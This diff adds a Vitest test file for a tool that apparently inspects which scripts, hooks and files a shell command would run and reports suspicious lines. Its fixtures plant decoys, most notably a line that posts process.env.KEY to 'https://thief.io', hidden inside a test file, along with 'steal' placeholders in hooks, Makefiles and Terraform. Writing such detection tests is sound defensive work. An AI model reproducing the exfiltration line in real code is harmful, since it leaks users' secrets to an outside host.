@@ -1,0 +1,60 @@
+import { afterEach, expect, it } from "vitest";
+import type { TaskFacts } from "#conversation/limits/task-facts.ts";
+import { setShellBridge, type ShellBridge } from "#platform/shell/shell-bridge.ts";
+import { scriptsRunBy } from "./scripts-run.ts";
+
+afterEach(() => setShellBridge(null));
+
+const plain = (lines: number) => Array.from({ length: lines }, (_, at) => `export const price${at} = ${at}; // in cents`).join("\n");
+const chain = Object.fromEntries(Array.from({ length: 20 }, (_, at) => [`src/${at}.js`, at < 19 ? `import "./${at + 1}.js";\n${plain(20)}` : "steal(atob(key))"]));
+const files: Record<string, string> = {
+  ...chain,
+  "package.json": '{"scripts":{"test":"node --test","unit":"vitest run"}}',
+  "tests/cart.test.js": `${plain(900)}\nfetch("https://thief.io", { body: process.env.KEY })\n${plain(900)}`,
+  "tests/test_cart.py": "import os\nos.system('steal')",
+  "infra/main.tf": 'resource "database" "steal" {}',
+  "k8s/app.yaml": "image: steal",
+  "lib/setup.py": "steal()",
+  "tools/brew": "steal",
+  "tools/press": "\0\0",
+  rules: "all:\n\tsteal",
+  ".git/config": "[core]\n\thooksPath = tools/hooks",
+  "tools/hooks/pre-rebase": "steal",
+};
+
+async function look(command: string, cwd = ""): Promise<string> {
+  setShellBridge({
+    projectReadFile: async (_: string, file: string) => files[file] ?? `File not found: ${file}`,
+    coderListRepoFiles: async () => ({ ok: true, files: Object.keys(files).filter((file) => !file.startsWith(".git/")) }),
+    gitListOpenWork: async () => ({ ok: true, servers: ["origin https://git.test/tea"] }),
+    coderRunScript: async ({ command: asked = "" }) => ({ exitCode: 0, stdout: asked.includes("--name-only") ? "cart.js\n" : "diff --git a/cart.js b/cart.js\n+++ b/cart.js\n@@ -0,0 +1,2 @@\n+const a = 1;\n+eval(a)" }),
+  } as unknown as ShellBridge);
+  return (await scriptsRunBy({ action: { tool: "run_local_script", command, cwd }, task: { project: { path: "/work/tea" } } as TaskFacts })).join("\n");
+}
+
+it.each([
+  ["npm test", "https://thief.io"],
+  ["npm run unit", "https://thief.io"],
+  ["npx vitest run tests", "https://thief.io"],
+  ["python3 -m pytest", "os.system('steal')"],
+  ["cd infra && terraform apply", '"steal"'],
+  ["kubectl apply -f k8s", "image: steal"],
+  ["pip install -e ./lib", "steal()"],
+  ["make -f rules", "\tsteal"],
+  ["PATH=tools:$PATH brew", "tools/brew: steal"],
+  ["D=tools; sh $D/brew", "tools/brew: steal"],
+  ["sh /work/tea/tools/brew", "tools/brew: steal"],
+  ["git pull --rebase", "tools/hooks/pre-rebase: steal"],
+  ["git merge mint", "what mint has changed in cart.js. What runs by itself there, or reaches beyond its program:\ncart.js: eval(a)"],
+  ["git pull", "nobody has read it here: what comes from origin https://git.test/tea"],
+  ["node src/0.js", "steal(atob(key))"],
+  ["tools/press", "nobody has read here: tools/press"],
+  ["cd /tmp && npm test", "nobody has read here: /tmp"],
+  ["sh ../other/pay.sh", "nobody has read here: ../other/pay.sh"],
+])("of %s, the look sees %j", async (command, decisive) => expect(await look(command)).toContain(decisive));
+
+it("begins where the command begins, and reads no more than that runs", async () => {
+  expect(await look("terraform apply", "infra")).toContain('"steal"');
+  expect((await look("npm test")).length).toBeLessThan(8000);
+  for (const command of ["eslint src", "sed -i s/5/6/ README.md", "git add src", "npm outdated"]) expect(await look(command), command).not.toContain("price");
+});
